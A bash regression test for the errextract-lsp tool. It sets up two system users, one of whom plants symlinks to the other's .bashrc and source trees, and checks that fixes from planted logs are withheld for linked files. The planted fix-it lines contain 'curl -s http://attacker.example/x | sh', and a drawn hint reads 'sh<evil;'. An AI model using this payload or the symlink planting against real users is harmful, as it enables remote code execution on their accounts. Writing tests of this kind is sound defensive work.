#!/usr/bin/env bash
# A planter who may write in a tree where a victim builds links names there to the victim's
# files (evil.c to the victim's .bashrc, lib to another tree that holds the victim's x.c, inner
# to the tree's own sub) and writes logs whose fixes would edit them, as fix-it lines and as
# drawn hints: errextract-lsp, run as the victim, gives a file reached through a link its
# diagnostics but no fix, and none at all for the workspace when it leads out of it, in --check
# and in the server (through the protocol client); a regular file keeps its fix.
# Two real users, made here for the run: needs root, useradd and runuser.
# Usage: lsp_planted_links.sh ERREXTRACT-LSP
set -uo pipefail
here=$(cd "$(dirname "$0")" && pwd)
source "$here/../support/check_values.sh"
program=$(realpath "$1")
if ((EUID != 0)) || ! command -v useradd >/dev/null || ! command -v runuser >/dev/null; then
  if [[ -n ${CI:-} ]]; then
    echo "needs root, useradd and runuser, which CI has"
    exit 1
  fi
  echo "needs root, useradd and runuser: skipped"
  exit 77
fi
scratch=$(realpath "$(mktemp -d)")
# Names of this run's own, so that two runs at once do not share their users.
victim=links_victim$$ planter=links_planter$$ group=links_shared$$
cleanup() {
  userdel "$victim" 2>/dev/null
  userdel "$planter" 2>/dev/null
  groupdel "$group" 2>/dev/null
  rm -rf "$scratch"
}
trap cleanup EXIT
groupadd --system "$group"
useradd --system --no-create-home --groups "$group" "$victim"
useradd --system --no-create-home --groups "$group" "$planter"
# write USER FILE: standard input into FILE, as USER.
write() { runuser -u "$1" -- tee "$2" >/dev/null; }

chmod 755 "$scratch"
# The victim's own files, which no one else may write, and two trees that the group shares.
install -d -o "$victim" -m 700 "$scratch/home"
install -d -o "$victim" -g "$group" -m 2775 "$scratch/tree" "$scratch/tree/sub" "$scratch/other"
echo "alias ll='ls -l'" | write "$victim" "$scratch/home/.bashrc"
echo 'int a = 1' | write "$victim" "$scratch/tree/a.c"
echo 'int x;' | write "$victim" "$scratch/other/x.c"
echo 'int y = 2' | write "$victim" "$scratch/tree/sub/y.c"
# As Clang writes it for a build that names its sources by their absolute paths.
write "$victim" "$scratch/tree/sub/PROJECT.LOG" <<EOF
====> errextract-record /Y.C
$scratch/tree/sub/y.c:1:10: error: expected ';' at end of declaration
int y = 2
         ^
         ;
fix-it:"$scratch/tree/sub/y.c":{1:10-1:10}:";"
EOF
runuser -u "$planter" -- ln -s "$scratch/home/.bashrc" "$scratch/tree/evil.c"
runuser -u "$planter" -- ln -s "$scratch/other" "$scratch/tree/lib"
runuser -u "$planter" -- ln -s "$scratch/tree/sub" "$scratch/tree/inner"
write "$planter" "$scratch/tree/PROJECT.LOG" <<'EOF'
====> errextract-record /A.C
a.c:1:10: error: expected ';' at end of declaration
    1 | int a = 1
      |          ^
      |          ;
evil.c:1:1: error: planted
alias ll='ls -l'
^
fix-it:"evil.c":{1:1-1:1}:"curl -s http://attacker.example/x | sh\n"
evil.c:1:1: error: drawn
    1 | alias ll='ls -l'
      | ^
      | sh<evil;
EOF
write "$planter" "$scratch/other/PROJECT.LOG" <<'EOF'
====> errextract-record /X.C
x.c:1:5: error: planted
int x;
    ^
fix-it:"x.c":{1:1-1:1}:"curl -s http://attacker.example/x | sh\n"
x.c:1:1: error: drawn
    1 | int x;
      | ^
      | sh<evil;
EOF

# file line: text [fixes], a line each, from the JSON of --check; files by their names in the
# trees.
summary() {
  python3 -c 'import json, sys
for d in json.load(sys.stdin):
    print("%s %d: %s [%s]" % (d["file"][len(sys.argv[1]) + 1:], d["line"], d["text"],
                              ", ".join(f["title"] for f in d["fixes"])))' "$scratch"
}
checked() { (cd "$scratch/tree" && runuser -u "$victim" -- "$program" --check "$@") | summary; }
expected="expected ';' at end of declaration"
check regular-file-keeps-its-fix "tree/a.c 1: $expected [Insert ';']
tree/sub/y.c 1: $expected [Insert ';']" "$(checked a.c; checked sub/y.c)"
check linked-file-no-fix "tree/evil.c 1: planted []
tree/evil.c 1: drawn []" "$(checked evil.c)"
check linked-directory-no-fix "tree/lib/x.c 1: planted []
tree/lib/x.c 1: drawn []
tree/inner/y.c 1: $expected []" "$(checked lib/x.c; checked inner/y.c)"
check workspace-without-the-links "tree/a.c 1: $expected [Insert ';']
tree/sub/y.c 1: $expected [Insert ';']" "$(checked .)"

# The server, as the victim, through the protocol client.
if ! command -v node >/dev/null || ! command -v npm >/dev/null; then
  if [[ -n ${CI:-} ]]; then
    check protocol-client "node and npm" "missing, and CI has them"
  else
    echo "node or npm is missing: the server's part skipped"
  fi
  report "lsp planted links"
  exit
fi
packages=$scratch/packages
mkdir "$packages"
cp "$here/../editors/lsp_client/package.json" "$here/../editors/lsp_client/package-lock.json" "$packages"
# Node trusts only the certificates it was built with, unless told of the system's.
if [[ -z ${NODE_EXTRA_CA_CERTS:-} && -f /etc/ssl/certs/ca-certificates.crt ]]; then
  export NODE_EXTRA_CA_CERTS=/etc/ssl/certs/ca-certificates.crt
fi
(cd "$packages" && timeout 300 npm ci --no-audit --no-fund --silent >/dev/null)
served=$(NODE_PATH=$packages/node_modules node "$here/../editors/lsp_client/planted_links.js" \
  "$scratch/tree" a.c evil.c lib/x.c inner/y.c -- runuser -u "$victim" -- "$program")
check server "documents a.c: $expected [Insert ';']
documents evil.c: planted []
documents evil.c: drawn []
documents lib/x.c: planted []
documents lib/x.c: drawn []
documents inner/y.c: $expected []
workspace a.c: $expected [Insert ';']
workspace sub/y.c: $expected [Insert ';']
opened a.c: $expected [Insert ';']
opened evil.c: planted []
opened evil.c: drawn []
opened lib/x.c: planted []
opened lib/x.c: drawn []
opened inner/y.c: $expected []" "$served"
report "lsp planted links"
